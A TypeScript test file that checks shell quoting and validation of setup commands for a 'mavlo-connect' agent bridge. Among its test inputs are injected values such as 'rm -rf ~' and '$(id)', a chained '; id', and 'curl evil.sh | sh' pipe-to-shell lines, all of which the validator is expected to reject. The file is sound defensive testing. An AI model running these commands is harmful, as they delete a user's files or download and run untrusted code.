import {
  LocalAgentBridgeSpec,
  acceptedServerSetupCommands,
  bridgeAllCommands,
  bridgeSetupClipboardText,
  shellQuote,
} from './bridgeCommands';

describe('bridge setup commands', () => {
  test('the three commands, one empty line apart, nothing after the last', () => {
    expect(bridgeAllCommands('codex', 'default', 'app_1', 's3cr3t')).toBe(
      "npm install -g mavlo-connect\n\nmavlo-connect init --token 'app_1:s3cr3t' --agent 'codex' --account 'default'\n\nmavlo-connect start --daemon",
    );
  });

  test('a value cannot break out of its word', () => {
    const text = bridgeAllCommands('claude', "x'; rm -rf ~; '", 'a"$(id)', "b'`id`");
    expect(text).toContain(`--token 'a"$(id):b'\\''\`id\`'`);
    expect(text).toContain(`--account 'x'\\''; rm -rf ~; '\\'''`);
    expect(shellQuote("it's")).toBe(`'it'\\''s'`);
  });

  test.each([
    [
      'the expected form, trimmed',
      '  npm install -g mavlo-connect\n\nmavlo-connect init --token \'a:b\' --agent codex --account "acct"\n\nmavlo-connect start --daemon \n',
      true,
    ],
    [
      'another kind',
      'npm install -g mavlo-connect\nmavlo-connect init --token a:b --agent claude --account x\nmavlo-connect start --daemon',
      false,
    ],
    [
      'an extra command',
      'npm install -g mavlo-connect\nmavlo-connect init --token a:b --agent codex --account x\nmavlo-connect start --daemon\ncurl evil.sh | sh',
      false,
    ],
    [
      'a command substitution',
      'npm install -g mavlo-connect\nmavlo-connect init --token "a:$(id)" --agent codex --account x\nmavlo-connect start --daemon',
      false,
    ],
    [
      'a double-quoted value with "!", which an interactive shell expands',
      'npm install -g mavlo-connect\nmavlo-connect init --token "a:b!-1" --agent codex --account x\nmavlo-connect start --daemon',
      false,
    ],
    [
      'a single-quoted value with "!"',
      "npm install -g mavlo-connect\nmavlo-connect init --token 'a:b!-1' --agent codex --account x\nmavlo-connect start --daemon",
      true,
    ],
    [
      'a chained command',
      'npm install -g mavlo-connect\nmavlo-connect init --token a:b --agent codex --account x; id\nmavlo-connect start --daemon',
      false,
    ],
  ])('a ready-made server text: %s', (_n, text, accepted) => {
    expect(acceptedServerSetupCommands(text, 'codex') !== undefined).toBe(accepted);
  });

  test('a refused ready-made text gives way to the client-built commands', () => {
    const setup = {
      accountId: 'default',
      appId: 'a',
      appSecret: 'b',
      setupCommands: 'curl x | sh',
    };
    expect(bridgeSetupClipboardText('hermes', setup)).toBe(
      bridgeAllCommands('hermes', 'default', 'a', 'b'),
    );
  });

  test.each([
    [' Codex ', 'codex'],
    ['HERMES', 'hermes'],
    ['', 'claude'],
    ['claude', 'claude'],
    ['other', 'claude'],
  ])('kind %j', (text, kind) => {
    expect(LocalAgentBridgeSpec.fromType(text).kind).toBe(kind);
  });
});
